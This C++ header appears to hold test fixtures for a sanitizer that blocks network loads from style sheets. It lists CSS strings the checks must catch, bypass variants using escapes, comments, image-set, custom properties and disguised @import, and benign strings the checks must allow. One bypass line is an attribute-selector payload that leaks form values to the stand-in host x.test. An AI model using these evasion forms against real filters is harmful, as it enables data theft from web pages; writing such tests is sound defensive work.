#pragma once

// Style sheets an attacker would try on the checks for network loads, and style sheets
// those checks must let through. The unit tests read them against the checks, the
// engine test in the browser; "x.test" is the host, which the engine test replaces by
// an address it watches.
namespace tintorel::testing {

// Each holds one of the texts the package format lists, ignoring case.
inline constexpr const char* css_listed_text_forms[] = {
    "@import 'theme.css';",
    "@IMPORT url(data:text/css,a);",
    "a{background:url(http://x.test/a.png)}",
    "a{background:url(https://x.test/a.png)}",
    "a{background:url(//x.test/a.png)}",
    "a{background:url('http://x.test/a.png')}",
    "a{background:URL(\"HTTPS://x.test/a.png\")}",
    "a{background:url(\"//x.test/a.png\")}",
    "/* even in a comment: url(https://x.test) */ a{}",
};

// Forms a browser loads, or an attacker could make it load, although none of the
// listed texts appears.
inline constexpr const char* css_bypass_forms[] = {
    "a{background:url( https://x.test/a.png)}",
    "a{background:url(\n\thttps://x.test/a.png)}",
    "a{background:url(/**/https://x.test/a.png)}",
    "a{background:url(/**/\"https://x.test/a.png\")}",
    "a{background:url(\"\\68ttps://x.test/a.png\")}",
    "a{background:url(\\68 ttps://x.test/a.png)}",
    "a{background:url(https\\:\\/\\/x.test/a.png)}",
    "a{background:u\\72l(https://x.test/a.png)}",
    "a{background:url( \"https://x.test/a.png\")}",
    "a{background:url(' https://x.test/a.png')}",
    "a{background:url(\"ht\\9tps://x.test/a.png\")}",
    "a{background:url(\"https:x.test/a.png\")}",
    "a{background:url(\\\\\\\\x.test/a.png)}",
    "a{background:url(\"/\\\\x.test/a.png\")}",
    "a{background:url(/**/ //x.test/a.png)}",
    "a{background:image-set(\"https://x.test/a.png\" 1x)}",
    "a{background:-webkit-image-set('//x.test/a.png' 1x)}",
    "a{background:image-set(\"data:image/png;base64,AA\" 1x, /**/ \"https://x.test/b.png\" 2x)}",
    "a{background:image-set(\"a\\\"\" 1x, \"https://x.test/b.png\" 2x)}",
    "a{background:IMAGE-SET(url(https\\3a //x.test/a.png) 1x)}",
    "a{background:src(\"https://x.test/a.png\")}",
    "@\\69mport \"https://x.test/a.css\";",
    "a[value^=\"a\"]{background:url( https://x.test/leak?c=a)}",
    // an address in a custom property, used where a URL goes
    ":root{--u:\"https://x.test/p.png\"} body{background-image:image-set(var(--u) 1x)}",
    ":root{--u:'//x.test/p.png'} body{background-image:src(var(--u))}",
    ":root{--u:\" \\2f/x.test/p.png\"}",
    ":root{--u:\"///x.test/p.png\"}",
    ":root{--u:\"//@x.test/p.png\"}",
    ":root{--u:\"/\\\\x.test/p.png\"}",
    ":root{--u:\"HTTP:x.test\"}",
    "@font-face{font-family:f;src:\"https://x.test/f.woff2\"}",
    // every @import, whatever it imports
    "@\\69mport \"data:text/css;base64,Ym9keXtiYWNrZ3JvdW5kOnVybChodHRwczovL3gudGVzdCl9\";",
    "@\\49MPORT url(theme.css);",
    // a ")" inside another kind of block leaves the image-set open
    "a{background:image-set({)} \"// x.test/a.png\" 1x)}",
    "a{background:image-set([)] \"// x.test/a.png\" 1x)}",
    "a{background:image-set(a} \"// x.test/a.png\" 1x)}",
    // file: goes over the network on Windows (file://host/share)
    "a{background:url(file://host/share/a.png)}",
    "a{background:url(\"FILE:///c:/a.png\")}",
    "a{background:image-set(\"fi\\le://host/a.png\" 1x)}",
};

// Style sheets that load nothing from the network.
inline constexpr const char* css_allowed_forms[] = {
    "a{background:url(data:image/png;base64,iVBORw0KGgo=)}",
    "a{background:url( \"data:image/svg+xml;utf8,<svg xmlns='http://www.w3.org/2000/svg'/>\")}",
    "a{filter:url(#glow)}",
    "a{background:var(--tintorel-hero-image)}",
    "a{background:image-set(\"data:image/png;base64,AA\" 1x)}",
    "a::after{content:\"see https://example.test\"}",
    "/* a comment */ a{color:red}",
    "a{font-family:\"http\", serif}",
    "a{background:url(images/http.png)}",
    "a::before{content:\"// \"}",
    "a::before{content:\"//\"}",
    "a::before{content:\"/// \"}",
    "a::before{content:'// TODO: x.test'}",
    "a::before{content:\"file\"} a::after{content:\"http\"}",
    "a{background:image-set(\"data:image/png;base64,AA\" 1x) } b{content:\"// \"}",
    "a{background:image-set({a} [b] (c) \"data:image/png;base64,AA\" 1x)} b{content:\"// x\"}",
};

}  // namespace tintorel::testing
